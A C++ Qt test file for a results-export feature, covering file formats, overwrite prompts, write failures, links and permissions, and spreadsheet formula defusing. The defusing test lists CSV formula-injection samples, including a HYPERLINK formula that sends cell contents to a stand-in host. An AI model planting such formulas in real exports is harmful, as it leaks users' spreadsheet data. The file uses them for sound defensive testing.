#include <sys/mount.h>
#include <sys/resource.h>
#include <sys/stat.h>
#include <unistd.h>

#include <QDir>
#include <QFile>
#include <QTemporaryDir>
#include <QtTest>
#include <csignal>
#include <functional>
#include <optional>

#include "commands/command_world.h"
#include "commands/lists/result_places.h"
#include "commands/lists/results_export.h"
#include "commands/lists/row_list.h"
#include "commands/names/main_window_names.h"
#include "commands/window_feedback.h"
#include "support/command_world.h"
#include "support/scripted_desktop.h"

using namespace cellgrain;

namespace {

// A person who adds a row to the results each time the window yields during an export.
class BusyDesktop : public ScriptedDesktop {
public:
    RowList* results = nullptr;
    void processEvents() override {
        ScriptedDesktop::processEvents();
        if (results) results->append("added meanwhile");
    }
};

using World = testing::TestWorld<>;

QByteArray readAll(const QString& path) {
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray("<missing>");
}

QByteArray bytes(const char* text) { return QByteArray(text); }

void writeFile(const QString& path, const QByteArray& content) {
    QFile file(path);
    QVERIFY(file.open(QIODevice::WriteOnly) && file.write(content) == content.size());
}

// The names in `folder` that begin with `name`: the target alone when no file was left beside
// it.
QStringList namesLike(const QString& folder, const QString& name) {
    return QDir(folder).entryList({name + '*'}, QDir::AllEntries | QDir::Hidden);
}

// Lowers this process's file size limit for as long as it lives: a write past it fails with
// EFBIG (the signal that would end the process is ignored meanwhile).
class FileSizeLimit {
public:
    explicit FileSizeLimit(rlim_t bytes) {
        getrlimit(RLIMIT_FSIZE, &old_);
        signal_ = std::signal(SIGXFSZ, SIG_IGN);
        rlimit lowered = old_;
        lowered.rlim_cur = bytes;
        ok_ = setrlimit(RLIMIT_FSIZE, &lowered) == 0;
    }
    ~FileSizeLimit() {
        setrlimit(RLIMIT_FSIZE, &old_);
        std::signal(SIGXFSZ, signal_);
    }
    bool ok() const { return ok_; }

private:
    rlimit old_{};
    void (*signal_)(int) = SIG_DFL;
    bool ok_ = false;
};

// A small tmpfs mounted on `folder` for as long as it lives; only root can mount one.
class SmallDisk {
public:
    explicit SmallDisk(const QString& folder) : folder_(QFile::encodeName(folder)) {
        mounted_ = geteuid() == 0 &&
                   ::mount("tmpfs", folder_.constData(), "tmpfs", 0, "size=128k,mode=0700") == 0;
    }
    ~SmallDisk() {
        if (mounted_) ::umount2(folder_.constData(), MNT_DETACH);
    }
    bool mounted() const { return mounted_; }
    // Fills what is left of it with one file.
    void fill() const {
        QFile filler(QFile::decodeName(folder_) + "/filler");
        if (!filler.open(QIODevice::WriteOnly | QIODevice::Unbuffered)) return;
        const QByteArray block(4096, 'f');
        while (filler.write(block) == block.size()) {
        }
    }

private:
    QByteArray folder_;
    bool mounted_ = false;
};

using Exporter = std::function<void(World&)>;

// The window's three file exports, each saving every row.
struct NamedExporter {
    const char* name;
    Exporter run;
};
const NamedExporter kExporters[] = {
    {"text",
     [](World& w) { saveResultsAsText(w.world, main_window::kSaveResultsAsText, w.window); }},
    {"comma",
     [](World& w) {
         saveResultsAsCommaDelimited(w.world, main_window::kSaveResultsAsCommaDelimited, w.window);
     }},
    {"places",
     [](World& w) {
         std::vector<int> rows(static_cast<std::size_t>(w.results.count()));
         for (std::size_t i = 0; i < rows.size(); ++i) rows[i] = static_cast<int>(i);
         saveResultsWithPlaces(w.world, main_window::kSaveResultsWithPlaces, w.window, rows);
     }},
};

}  // namespace

class TestResultsExport : public QObject {
    Q_OBJECT

    QTemporaryDir dir_;

    static void fill(World& w, const QStringList& rows) {
        w.results.setHeaders("Results", "Results");
        for (const QString& row : rows) w.results.append(row);
    }

    // Runs an export into `name` and answers its bytes.
    QByteArray exportTo(World& w,
                        void (*exporter)(const CommandWorld&, HandlerName, WindowFeedback&),
                        const QString& name) {
        const QString path = dir_.filePath(name);
        w.desktop.saveAnswers.enqueue(path);
        exporter(w.world, main_window::kSaveResultsAsText, w.window);
        return readAll(path);
    }

    // Saves that can't be written whole, with an earlier export in the folder: each export and
    // writeResults fail with the system's `reason`, under the step that writes; the earlier file
    // stays byte for byte and nothing is left beside it. Saves of `sizes` rows (a row about 30
    // bytes: a part of a page to more than any buffer holds). `prepare` runs once the earlier
    // files are in place.
    void checkSavesThatCantBeWrittenWhole(const QString& folder, const QString& reason,
                                          const std::vector<int>& sizes,
                                          const std::function<void()>& prepare) {
        const QByteArray earlier = "earlier export\r\n";
        for (const NamedExporter& exporter : kExporters) {
            for (const int size : sizes) {
                writeFile(folder + QString("/%1-%2.out").arg(exporter.name).arg(size), earlier);
            }
        }
        writeFile(folder + "/direct.out", earlier);
        prepare();
        const QList<int> steps[] = {{108}, {110}, {106}};
        for (int e = 0; e < 3; ++e) {
            const NamedExporter& exporter = kExporters[e];
            for (const int size : sizes) {
                const QString name = QString("%1-%2.out").arg(exporter.name).arg(size);
                const QString path = folder + '/' + name;
                World w;
                QStringList rows;
                for (int i = 0; i < size; ++i) rows << QString("row %1 of the results").arg(i);
                fill(w, rows);
                w.desktop.saveAnswers.enqueue(path);
                w.desktop.answers.enqueue(Desktop::Answer::Yes);  // overwrite
                exporter.run(w);
                QCOMPARE(testing::reportedSteps(w.desktop), steps[e]);
                const QString report = w.desktop.messages.back().text;
                QVERIFY2(report.startsWith("Can't write \"" + path + "\": " + reason + "\r\n"),
                         qPrintable(report));
                QCOMPARE(w.pointers.back(), Pointer::Arrow);
                QCOMPARE(readAll(path), earlier);
                QCOMPARE(namesLike(folder, name), QStringList({name}));
            }
        }
        World w;
        fill(w, QStringList(3000, "row of the results"));
        try {
            writeResults(w.results, ResultsFormat::CommaDelimited, folder + "/direct.out", w.files,
                         w.desktop);
            QFAIL("a save that couldn't be written whole succeeded");
        } catch (const ResultsWriteError& error) {
            QCOMPARE(error.reason(), reason);
        }
        QCOMPARE(readAll(folder + "/direct.out"), earlier);
        QCOMPARE(namesLike(folder, "direct.out"), QStringList({"direct.out"}));
    }

private slots:
    void initTestCase() { qputenv("XDG_CONFIG_HOME", dir_.filePath("config").toUtf8()); }

    void textFile() {
        World empty;
        fill(empty, {});
        QCOMPARE(exportTo(empty, saveResultsAsText, "empty.txt"),
                 bytes("Results\tResults\t\r\n\r\n"));
        QVERIFY(empty.desktop.messages.empty());
        QCOMPARE(empty.pointers, std::vector<Pointer>({Pointer::Busy, Pointer::Arrow}));

        World two;
        fill(two, {"abc", "abcdefghij"});
        QCOMPARE(exportTo(two, saveResultsAsText, "two.txt"), bytes("Results   \tResults\t\r\n"
                                                                    "abc       \t       \t\r\n"
                                                                    "abcdefghij\t       \t\r\n"
                                                                    "\r\n"));
    }

    void commaDelimitedFile() {
        World empty;
        fill(empty, {});
        QCOMPARE(exportTo(empty, saveResultsAsCommaDelimited, "empty.csv"), bytes("\r\n"));
        World rows;
        fill(rows, {"1,5", "x"});
        QCOMPARE(exportTo(rows, saveResultsAsCommaDelimited, "rows.csv"), bytes("1,5,x,\r\n"));
    }

    void clipboard() {
        World two;
        fill(two, {"abc", "abcdefghij"});
        copyResultsToClipboard(two.world, main_window::kCopyResultsToClipboard);
        QCOMPARE(two.desktop.clipboard, QString("abc       \t\t\r\nabcdefghij\t\t\r\n"));
        const QString message(
            "Results have been copied to the clipboard.\r\rClick a text area where you normally "
            "type and press Ctrl+V to paste the clipboard.");
        QCOMPARE(two.desktop.texts(), QStringList({message}));

        World empty;
        fill(empty, {});
        empty.desktop.clipboard = "before";
        copyResultsToClipboard(empty.world, main_window::kCopyResultsToClipboard);
        QCOMPARE(empty.desktop.clipboard, QString("before"));
        QCOMPARE(empty.desktop.texts(), QStringList({message}));
    }

    // Line breaks stay inside rows, texts are UTF-8 and widths count characters, not UTF-16
    // units; a row far longer than 32,767 characters exports like any other.
    void rowContentsAsTheyAre() {
        World w;
        fill(w, {"a\r\nb", QString::fromUtf8("\xF0\x9F\x98\x80")});
        QCOMPARE(exportTo(w, saveResultsAsText, "breaks.txt"),
                 QByteArray("Results\tResults\t\r\na\r\nb   \t       \t\r\n") +
                     QString::fromUtf8("\xF0\x9F\x98\x80      \t       \t\r\n\r\n").toUtf8());

        const QString longRow(40000, u'x');
        World big;
        fill(big, {longRow, "y"});
        const QByteArray text = exportTo(big, saveResultsAsText, "long.txt");
        QVERIFY(big.desktop.messages.empty());
        QCOMPARE(text.size(), qsizetype(3 * (40000 + 1 + 7 + 1 + 2) + 2));
        QVERIFY(text.contains("\r\ny" + QByteArray(39999, ' ') + "\t"));
        copyResultsToClipboard(big.world, main_window::kCopyResultsToClipboard);
        QCOMPARE(big.desktop.clipboard.size(), qsizetype(2 * (40000 + 4)));
    }

    void overwriteIsAskedOnlyForExistingFiles() {
        const QString path = dir_.filePath("exists.txt");
        QFile file(path);
        QVERIFY(file.open(QIODevice::WriteOnly));
        file.write("keep me");
        file.close();

        World no;
        fill(no, {"abc"});
        no.desktop.saveAnswers.enqueue(path);
        no.desktop.answers.enqueue(Desktop::Answer::No);
        saveResultsAsText(no.world, main_window::kSaveResultsAsText, no.window);
        QCOMPARE(no.desktop.texts(),
                 QStringList({"Are you sure you wish to overwrite " + path + " ?"}));
        QCOMPARE(no.desktop.messages[0].buttons, Desktop::Buttons::YesNo);
        QCOMPARE(readAll(path), bytes("keep me"));
        QVERIFY(no.pointers.empty());

        World yes;
        fill(yes, {"abc"});
        yes.desktop.saveAnswers.enqueue(path);
        yes.desktop.answers.enqueue(Desktop::Answer::Yes);
        saveResultsAsCommaDelimited(yes.world, main_window::kSaveResultsAsCommaDelimited,
                                    yes.window);
        QCOMPARE(readAll(path), bytes("abc,\r\n"));

        World fresh;
        fill(fresh, {"abc"});
        QCOMPARE(exportTo(fresh, saveResultsAsCommaDelimited, "fresh.csv"), bytes("abc,\r\n"));
        QVERIFY(fresh.desktop.messages.empty());

        World cancelled;
        fill(cancelled, {"abc"});
        saveResultsAsText(cancelled.world, main_window::kSaveResultsAsText,
                          cancelled.window);  // no answer: Cancel
        QVERIFY(cancelled.desktop.messages.empty());
        QVERIFY(cancelled.pointers.empty());
    }

    // Targets that can't be written (a path below a plain file, a name taken by a folder):
    // clear reports naming the step, the hourglass set back, and whatever was there left alone.
    void unwritableTargets() {
        const QString plain = dir_.filePath("plain");
        QFile file(plain);
        QVERIFY(file.open(QIODevice::WriteOnly));
        file.write("old");
        file.close();

        World text;
        fill(text, {"abc"});
        text.desktop.saveAnswers.enqueue(plain + "/new.txt");
        saveResultsAsText(text.world, main_window::kSaveResultsAsText, text.window);
        QCOMPARE(text.desktop.messages.size(), std::size_t(1));
        QVERIFY(text.desktop.messages[0].text.startsWith("Can't create \"" + plain + "/new.txt\""));
        QVERIFY(text.desktop.messages[0].text.contains("PushButton6_Click at line 108"));
        QCOMPARE(text.pointers, std::vector<Pointer>({Pointer::Busy, Pointer::Arrow}));
        QCOMPARE(readAll(plain), bytes("old"));

        World csv;
        fill(csv, {"abc"});
        csv.desktop.saveAnswers.enqueue(plain + "/new.csv");
        saveResultsAsCommaDelimited(csv.world, main_window::kSaveResultsAsCommaDelimited,
                                    csv.window);
        QCOMPARE(csv.desktop.messages.size(), std::size_t(2));  // creating, then writing
        QVERIFY(csv.desktop.messages[0].text.contains("at line 106"));
        QVERIFY(csv.desktop.messages[1].text.contains("at line 110"));

        const QString folder = dir_.filePath("taken.txt");
        QVERIFY(QDir().mkpath(folder + "/inside"));
        World taken;
        fill(taken, {"abc"});
        taken.desktop.saveAnswers.enqueue(folder);
        taken.desktop.answers.enqueue(Desktop::Answer::Yes);
        saveResultsAsText(taken.world, main_window::kSaveResultsAsText, taken.window);
        QCOMPARE(taken.desktop.messages.size(), std::size_t(2));  // the question, one report
        QVERIFY(taken.desktop.messages[1].text.contains("at line 108"));
        QVERIFY(QFileInfo(folder + "/inside").isDir());
        QCOMPARE(QDir(dir_.path()).entryList({"taken*"}, QDir::AllEntries | QDir::Hidden),
                 QStringList({"taken.txt"}));  // no temporary file left behind
    }

    // The window's exports refuse what saving would destroy: a file of the file list, however
    // the target reaches it, and a target that isn't a regular file. The report says why, and
    // the file stays as it was.
    void exportsNeverReplaceAnInputOrWhatIsNoRegularFile() {
        const QString book = dir_.filePath("listed.xlsx"), link = dir_.filePath("listed-link.txt");
        QFile file(book);
        QVERIFY(file.open(QIODevice::WriteOnly));
        file.write("workbook");
        file.close();
        QVERIFY(QFile::link(book, link));
        const QString fifo = dir_.filePath("pipe.csv");
        QCOMPARE(::mkfifo(QFile::encodeName(fifo).constData(), 0600), 0);
        struct Case {
            void (*exporter)(const CommandWorld&, HandlerName, WindowFeedback&);
            QString target, reason;
        };
        for (const auto& [exporter, target, reason] :
             {Case{saveResultsAsText, book, "it is one of the files being read"},
              Case{saveResultsAsCommaDelimited, link, "it is one of the files being read"},
              Case{saveResultsAsCommaDelimited, fifo,
                   "it is not a regular file (a pipe, socket or device)"}}) {
            World w;
            fill(w, {"abc"});
            w.files.append(dir_.filePath("other.xlsx"));
            w.files.append(book);
            w.desktop.saveAnswers.enqueue(target);
            w.desktop.answers.enqueue(Desktop::Answer::Yes);  // overwrite
            exporter(w.world, main_window::kSaveResultsAsText, w.window);
            QVERIFY(w.desktop.messages.size() >= 2);  // the question, then the report
            QVERIFY2(
                w.desktop.messages[1].text.startsWith("Can't create \"" + target + "\": " + reason),
                qPrintable(w.desktop.messages[1].text));
            QCOMPARE(w.pointers.back(), Pointer::Arrow);
        }
        QCOMPARE(readAll(book), bytes("workbook"));
        QVERIFY(QFileInfo(link).isSymLink());
        struct stat status {};
        QVERIFY(lstat(QFile::encodeName(fifo).constData(), &status) == 0 &&
                S_ISFIFO(status.st_mode));

        // writeResults, which the companion shares, refuses the same.
        World w;
        fill(w, {"abc"});
        w.files.append(book);
        try {
            writeResults(w.results, ResultsFormat::TableText, link, w.files, w.desktop);
            QFAIL("a file of the file list was replaced");
        } catch (const ResultsWriteError& error) {
            QCOMPARE(error.path(), link);
            QCOMPARE(error.reason(), QString("it is one of the files being read"));
        }
        QCOMPARE(readAll(book), bytes("workbook"));
    }

    // writeResults writes what the window's exports write, without a dialog or a question: it
    // replaces an existing file, and a file it can't write is an exception naming it, with the
    // target left as it was.
    void writeResultsAsTheWindowWrites() {
        World w;
        fill(w, {"abc", "1,5"});
        struct Case {
            ResultsFormat format;
            void (*exporter)(const CommandWorld&, HandlerName, WindowFeedback&);
            const char* name;
        };
        for (const auto& [format, exporter, name] :
             {Case{ResultsFormat::TableText, saveResultsAsText, "direct.txt"},
              Case{ResultsFormat::CommaDelimited, saveResultsAsCommaDelimited, "direct.csv"}}) {
            const QString path = dir_.filePath(name);
            QFile old(path);
            QVERIFY(old.open(QIODevice::WriteOnly));
            old.write("older and longer than the results are");
            old.close();
            writeResults(w.results, format, path, w.files, w.desktop);
            QCOMPARE(readAll(path), exportTo(w, exporter, QString("window-") + name));
        }
        QVERIFY(w.desktop.messages.empty());

        const QString plain = dir_.filePath("plain-target");
        QFile file(plain);
        QVERIFY(file.open(QIODevice::WriteOnly));
        file.write("old");
        file.close();
        try {
            writeResults(w.results, ResultsFormat::TableText, plain + "/below.txt", w.files,
                         w.desktop);
            QFAIL("a path below a plain file was written");
        } catch (const ResultsWriteError& error) {
            QVERIFY(error.description().startsWith("Can't create \"" + plain + "/below.txt\": "));
            QVERIFY(error.description().size() > plain.size() + 30);  // says why
        }
        const QString folder = dir_.filePath("folder-target.csv");
        QVERIFY(QDir().mkpath(folder));
        QVERIFY_THROWS_EXCEPTION(
            ResultsWriteError,
            writeResults(w.results, ResultsFormat::CommaDelimited, folder, w.files, w.desktop));
        QVERIFY(QFileInfo(folder).isDir());
        QCOMPARE(readAll(plain), bytes("old"));
    }

    // A file size limit: writes stop short, then fail with EFBIG. Runs for any user.
    void savesPastAFileSizeLimitLeaveTheEarlierFile() {
        const QString folder = dir_.filePath("limited");
        QVERIFY(QDir().mkpath(folder));
        std::optional<FileSizeLimit> limit;
        checkSavesThatCantBeWrittenWhole(folder, "File too large", {300, 3000},
                                         [&] { limit.emplace(4096); });
        QVERIFY(limit->ok());
    }

    // A full disk: the write error (ENOSPC) comes before the file replaces the earlier one.
    void savesOntoAFullDiskLeaveTheEarlierFile() {
        const QString folder = dir_.filePath("small-disk");
        QVERIFY(QDir().mkpath(folder));
        const SmallDisk disk(folder);
        if (!disk.mounted()) QSKIP("mounting a small tmpfs needs root");
        checkSavesThatCantBeWrittenWhole(folder, "No space left on device", {1, 300, 3000},
                                         [&] { disk.fill(); });
    }

    // A save replaces the file a link leads to and keeps the link, keeps the permissions of the
    // file it replaces, and gives a new file those the umask leaves.
    void savesKeepLinksAndPermissions() {
        World w;
        fill(w, {"abc"});
        const QString target = dir_.filePath("linked-target.csv");
        const QString link = dir_.filePath("link-to-target.csv");
        writeFile(target, "old");
        QVERIFY(QFile::link(target, link));
        QVERIFY(QFile::setPermissions(target, QFile::ReadOwner | QFile::WriteOwner));
        writeResults(w.results, ResultsFormat::CommaDelimited, link, w.files, w.desktop);
        QVERIFY(QFileInfo(link).isSymLink());
        QCOMPARE(readAll(target), bytes("abc,\r\n"));
        struct stat status {};
        QVERIFY(::stat(QFile::encodeName(target).constData(), &status) == 0);
        QCOMPARE(status.st_mode & 0777, mode_t(0600));

        const mode_t mask = ::umask(022);
        const QString fresh = dir_.filePath("fresh-permissions.csv");
        writeResults(w.results, ResultsFormat::CommaDelimited, fresh, w.files, w.desktop);
        ::umask(mask);
        QVERIFY(::stat(QFile::encodeName(fresh).constData(), &status) == 0);
        QCOMPARE(status.st_mode & 0777, mode_t(0644));
    }

    // Two names of one file, as a save reaches it, and names of different files.
    void sameSaveTargets() {
        const QString folder = dir_.filePath("targets");
        QVERIFY(QDir().mkpath(folder + "/sub"));
        writeFile(folder + "/a.csv", "a");
        writeFile(folder + "/b.csv", "b");
        QVERIFY(QFile::link(folder + "/a.csv", folder + "/link.csv"));
        QVERIFY(QFile::link(folder + "/new.csv", folder + "/dangling.csv"));
        QCOMPARE(::link(QFile::encodeName(folder + "/a.csv").constData(),
                        QFile::encodeName(folder + "/hard.csv").constData()),
                 0);
        const QString f = folder;
        QVERIFY(sameSaveTarget(f + "/a.csv", f + "/a.csv"));
        QVERIFY(sameSaveTarget(f + "/a.csv", f + "/sub/../a.csv"));
        QVERIFY(sameSaveTarget(f + "/a.csv", f + "/./link.csv"));
        QVERIFY(sameSaveTarget(f + "/hard.csv", f + "/link.csv"));
        QVERIFY(sameSaveTarget(f + "/new.csv", f + "/sub/../new.csv"));
        QVERIFY(sameSaveTarget(f + "/dangling.csv", f + "/new.csv"));
        QVERIFY(!sameSaveTarget(f + "/a.csv", f + "/b.csv"));
        QVERIFY(!sameSaveTarget(f + "/new.csv", f + "/sub/new.csv"));
        QVERIFY(!sameSaveTarget(f + "/a.csv", f + "/A.csv"));
    }

    // What a spreadsheet would run as a formula gets an apostrophe before it; plain numbers and
    // other texts stand as they are.
    void formulasAreDefused() {
        const QStringList defused = {"=1+1", "=HYPERLINK(\"http://x.example/?x=\"&A1, \"x\")",
                                     "+A1",  "-A1",
                                     "-1+1", "@SUM(A1)",
                                     "\tx",  "\rx",
                                     "-",    "+",
                                     "-.",   "-1e",
                                     "--5",  "+3 ",
                                     "-5,5"};
        for (const QString& field : defused) {
            QVERIFY2(runsAsFormula(field), qPrintable(field));
            QCOMPARE(defusedField(field), '\'' + field);
        }
        const QStringList plain = {"",      "-5",  "+3",  "-1.5", "+.5", "-5.", "-1e5",
                                   "+2E-3", "1+1", " =1", "a=b",  "'=1", "x\t", "12"};
        for (const QString& field : plain) {
            QVERIFY2(!runsAsFormula(field), qPrintable(field));
            QCOMPARE(defusedField(field), field);
        }
    }

    // The classic exports write formulas as they are: their bytes are the window's.
    void classicExportsKeepFormulasAsTheyAre() {
        World w;
        fill(w, {"=1+1", "-A1", "@x"});
        QCOMPARE(exportTo(w, saveResultsAsCommaDelimited, "formulas.csv"),
                 bytes("=1+1,-A1,@x,\r\n"));
        QCOMPARE(exportTo(w, saveResultsAsText, "formulas.txt"),
                 bytes("Results\tResults\t\r\n=1+1   \t       \t\r\n-A1    \t       \t\r\n"
                       "@x     \t       \t\r\n\r\n"));
    }

    // Rows added while an export yields don't reach the file it is writing.
    void rowsAddedWhileExportingAreLeftForNextTime() {
        testing::TestWorld<BusyDesktop> w;
        w.results.setHeaders("Results", "Results");
        w.results.append("a");
        w.results.append("b");
        w.desktop.results = &w.results;
        const QString path = dir_.filePath("busy.csv");
        w.desktop.saveAnswers.enqueue(path);
        saveResultsAsCommaDelimited(w.world, main_window::kSaveResultsAsCommaDelimited, w.window);
        QCOMPARE(readAll(path), bytes("a,b,\r\n"));
        QVERIFY(w.results.count() > 2);
        QVERIFY(w.desktop.messages.empty());
    }
};

QTEST_GUILESS_MAIN(TestResultsExport)
#include "tst_results_export.moc"
